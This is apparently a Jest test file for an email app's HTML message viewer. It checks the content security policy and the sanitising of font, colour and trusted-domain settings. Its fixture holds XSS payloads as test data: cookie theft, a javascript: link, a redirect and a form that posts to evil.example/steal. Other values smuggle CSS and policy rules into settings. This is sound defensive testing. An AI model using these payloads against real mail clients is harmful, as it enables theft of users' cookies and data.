/**
 * @jest-environment jsdom
 */
import { pageDocument } from '../../../../platform/htmlView/page';
import { messagePage, trustedDomains } from './htmlViewerPage';

const FONT = 'data:font/ttf;base64,AAEAAA==';
const HOSTILE = [
  '<head><meta http-equiv="Content-Security-Policy" content="script-src *"><meta http-equiv="refresh" content="0;url=https://evil.example"></head>',
  '<script>window.stolen = document.cookie</script>',
  '<img src="x" onerror="window.stolen = 1"><img src="http://tracker.example/pixel.gif">',
  '<a href="javascript:alert(1)">pay</a><a href="httpx://evil.example">open</a>',
  '<form action="https://evil.example/steal" method="post"><input name="cpr"><button>Send</button></form>',
].join('');

const parse = (html: string) => new DOMParser().parseFromString(html, 'text/html');

describe('the page of an HTML text', () => {
  it('starts with the content policy, word for word, ahead of everything of the message', () => {
    const html = pageDocument(messagePage({ displayContent: HOSTILE, textColor: '#111', domains: 'velmo.dk *.velmo.dk' }));
    expect(html.indexOf('<meta http-equiv="Content-Security-Policy"')).toBe(html.indexOf('<head>') + '<head>'.length);
    const policy = parse(html).head.firstElementChild!;
    expect(policy.getAttribute('content')).toBe(
      "default-src 'self' blob: velmo.dk *.velmo.dk; frame-src 'none'; object-src 'none'; base-uri 'none'; script-src 'none'; " +
        "style-src 'self' 'unsafe-inline';img-src 'self' https: blob: data:; font-src data:;",
    );
    expect(html.indexOf(HOSTILE)).toBeGreaterThan(html.indexOf('</head>'));
  });

  it.each([
    // A script address of the app's own origin would run the app's own bundles in the letter.
    ["a script, inline or by address, even of the page's own origin", 'script-src', ["'none'"]],
    ['a plug-in object, whose data address would load a page (the app itself) into the letter', 'object-src', ["'none'"]],
    ['a nested frame, which would run its own scripts', 'frame-src', ["'none'"]],
    ['a base address of the letter, against which its relative addresses would resolve', 'base-uri', ["'none'"]],
  ])('refuses %s', (_name, directive, sources) => {
    const policy = messagePage({ displayContent: '', textColor: '#000', domains: 'velmo.dk' }).policy;
    const directives = new Map(
      policy
        .split(';')
        .map((part) => part.trim().split(/\s+/))
        .filter(([name]) => name)
        .map(([name, ...values]) => [name!, values]),
    );
    expect(directives.get(directive)).toEqual(sources);
  });

  it('puts the viewport rule before the referrer rule, and the font rules first when they are asked for', () => {
    const page = messagePage({
      displayContent: '<p>Hej</p>',
      shouldInjectCommonFontStyle: true,
      textColor: '#223344',
      fontDataUrl: FONT,
      domains: '',
    });
    const head = parse(pageDocument(page)).head;
    expect(
      Array.from(head.children).map((element) => element.getAttribute('name') ?? element.getAttribute('http-equiv') ?? element.tagName),
    ).toEqual(['Content-Security-Policy', 'META', 'STYLE', 'viewport', 'referrer']);
    expect(head.querySelector('meta[name=viewport]')!.getAttribute('content')).toBe(
      'width=device-width, initial-scale=1, maximum-scale=4, user-scalable=yes, target-densitydpi=device-dpi',
    );
    expect(head.querySelector('meta[name=referrer]')!.getAttribute('content')).toBe('strict-origin-when-cross-origin');
    const style = head.querySelector('style')!.textContent!;
    expect(style).toContain(`font-family: 'Raleway'; font-style: normal; font-weight: normal; src: url('${FONT}') format('truetype');`);
    expect(style).toContain('padding: 0 !important; margin: 0 !important;');
    expect(style).toContain("body, h1, h2, h3, h4, p, ul, ol, li, a { font-family: 'Raleway', sans-serif; color: #223344;");
    expect(style).not.toContain('file:');
  });

  it.each([
    ['without the font rules the message keeps its own fonts', { shouldInjectCommonFontStyle: false, fontDataUrl: FONT }, false, false],
    ['a font that could not be read leaves only the fallback', { shouldInjectCommonFontStyle: true, fontDataUrl: undefined }, true, false],
    [
      'a font address that is not base64 is not written',
      { shouldInjectCommonFontStyle: true, fontDataUrl: "data:font/ttf;base64,A') } body { x" },
      true,
      false,
    ],
  ])('%s', (_name, options, hasStyle, hasFontFace) => {
    const head = parse(pageDocument(messagePage({ displayContent: '<p>x</p>', textColor: '#000', domains: '', ...options }))).head;
    expect(head.querySelector('style') !== null).toBe(hasStyle);
    expect(head.innerHTML.includes('@font-face')).toBe(hasFontFace);
  });

  it('takes only host patterns from the trusted-domain setting', () => {
    expect(trustedDomains('velmo.dk *.velmo.dk')).toBe('velmo.dk *.velmo.dk');
    expect(trustedDomains("velmo.dk; script-src 'unsafe-inline' *.velmo.dk")).toBe('*.velmo.dk');
    expect(trustedDomains(undefined)).toBe('');
  });

  it('keeps a colour from ending its rule', () => {
    const page = messagePage({
      displayContent: '',
      shouldInjectCommonFontStyle: true,
      textColor: 'red; } body { display: none',
      domains: '',
    });
    expect(page.head).not.toContain('display: none;');
    expect(page.head).not.toMatch(/color: red;\s*}/);
  });
});
